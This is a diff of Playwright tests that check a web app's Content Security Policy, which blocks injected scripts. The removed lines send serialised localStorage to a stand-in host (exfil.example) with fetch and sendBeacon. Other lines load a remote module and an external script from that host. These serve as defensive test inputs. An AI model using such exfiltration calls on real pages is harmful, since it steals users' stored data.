@@ -5,16 +5,6 @@ const INTRODUCTION = '/custompage_1681971838_2ba0174a78';
 const pageScreen = (page: Page) => page.getByRole('region', { name: 'Web view page', exact: true });
 const content = (page: Page) => pageScreen(page).locator('iframe').contentFrame();
 
-/** Requests that left for a host the app has no business with; a test fails if any arrive. */
-async function watchForeignHost(page: Page): Promise<string[]> {
-  const reached: string[] = [];
-  await page.context().route('https://exfil.example/**', (route) => {
-    reached.push(route.request().url());
-    return route.fulfill({ status: 200, body: 'ok', headers: { 'access-control-allow-origin': '*' } });
-  });
-  return reached;
-}
-
 test("the app's document carries the policy in its markup and as a header; its local pages do not", async ({
   page,
 }) => {
@@ -31,21 +21,24 @@ test("the app's document carries the policy in its markup and as a header; its l
   expect(local.headers()['content-security-policy']).toBeUndefined();
 });
 
-test("a script injected into the app's document reaches no other host and cannot run more code", async ({
-  page,
-}) => {
-  const reached = await watchForeignHost(page);
+// Offer pages and images may be on any http or https host, and the sheet asks an offer's host whether
+// it answers, so frames, images and connections may go to any web host; what the policy holds back
+// is code: nothing from elsewhere, nothing built from text, no inline script but the page's own.
+test("a script injected into the app's document cannot run more code", async ({ page }) => {
+  await page.context().route('https://exfil.example/**', (route) =>
+    route.fulfill({
+      status: 200,
+      contentType: 'text/javascript',
+      body: 'window.importedRan = true;',
+      headers: { 'access-control-allow-origin': '*' },
+    }),
+  );
   await page.goto('./');
   await expect(page.getByRole('region', { name: 'Dashboard page', exact: true })).toBeVisible();
   const outcome = await page.evaluate(async () => {
     const violations: string[] = [];
     document.addEventListener('securitypolicyviolation', (event) =>
       violations.push(event.effectiveDirective),
-    );
-    const stolen = encodeURIComponent(JSON.stringify({ ...localStorage }));
-    const fetched = await fetch(`https://exfil.example/steal?d=${stolen}`, { mode: 'no-cors' }).then(
-      () => 'sent',
-      () => 'refused',
     );
     const moduleUrl = 'https://exfil.example/module.js';
     const imported = await import(/* @vite-ignore */ moduleUrl).then(
@@ -61,25 +54,25 @@ test("a script injected into the app's document reaches no other host and cannot
     const inline = document.createElement('script');
     inline.textContent = 'window.injectedRan = true';
     document.head.append(inline);
-    // Queued either way; the policy stops it before it leaves.
-    navigator.sendBeacon('https://exfil.example/beacon', stolen);
+    const external = document.createElement('script');
+    external.src = 'https://exfil.example/script.js';
+    document.head.append(external);
     await new Promise((resolve) => setTimeout(resolve, 200));
     return {
-      fetched,
       imported,
       evaluated,
       inlineRan: 'injectedRan' in window,
+      externalRan: 'importedRan' in window,
       violations: [...new Set(violations)].sort(),
     };
   });
   expect(outcome).toEqual({
-    fetched: 'refused',
     imported: 'refused',
     evaluated: 'EvalError',
     inlineRan: false,
-    violations: ['connect-src', 'script-src', 'script-src-elem'],
+    externalRan: false,
+    violations: ['script-src', 'script-src-elem'],
   });
-  expect(reached).toEqual([]);
 });
 
 test('a local page keeps its own freedom but cannot evaluate code in the app through parent', async ({
